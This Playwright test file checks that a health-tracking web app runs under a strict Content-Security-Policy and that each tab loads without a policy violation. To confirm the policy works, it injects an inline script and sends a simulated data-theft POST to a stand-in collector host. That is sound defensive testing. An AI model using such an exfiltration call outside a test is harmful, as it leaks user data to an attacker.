import { expect, type Page, test } from '@playwright/test';
import { bottomTab, skipFirstStart } from './support/app';

/** Records every refusal the page's policy makes, by directive. */
async function recordRefusals(page: Page) {
  await page.addInitScript(() => {
    const refused: string[] = [];
    (window as unknown as { refused: string[] }).refused = refused;
    document.addEventListener('securitypolicyviolation', (e) => refused.push(e.effectiveDirective));
  });
}
const refusals = (page: Page) => page.evaluate(() => (window as unknown as { refused: string[] }).refused);

test('the built app runs under a strict policy: no inline script, no call to an unknown origin', async ({
  page,
}) => {
  await recordRefusals(page);
  await skipFirstStart(page);
  await page.goto('/');
  await expect(page.locator('.MuiBottomNavigation-root')).toBeVisible();

  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = new Map(
    (policy ?? '').split(';').map((d) => {
      const [name, ...sources] = d.trim().split(/\s+/);
      return [name, sources] as const;
    }),
  );
  expect(directives.get('script-src')).toEqual(["'self'"]);
  expect(directives.get('connect-src')).toEqual(["'self'", 'https://cdn.jsdelivr.net']);
  expect(directives.get('worker-src')).toEqual(["'self'"]);
  expect(directives.get('object-src')).toEqual(["'none'"]);
  // The page's own colour comes from a stylesheet now, not an inline style element.
  expect(await page.locator('head style:not([data-emotion])').count()).toBe(0);

  // Every page draws without a refusal.
  for (const tab of ['日曆與醫生', '病徵搜尋', '健康趨勢', '設定', '總覽']) {
    await bottomTab(page, tab).click();
  }
  await page.waitForLoadState('networkidle');
  expect(await refusals(page)).toEqual([]);

  // What the policy is for: an injected inline script does not run, a call to a foreign origin is refused.
  const ran = await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.head.append(script);
    return (window as unknown as { injected?: boolean }).injected ?? false;
  });
  expect(ran).toBe(false);
  const sent = await page.evaluate(() =>
    fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
      () => true,
      () => false,
    ),
  );
  expect(sent).toBe(false);
  await expect.poll(() => refusals(page)).toEqual(['script-src-elem', 'connect-src']);
});
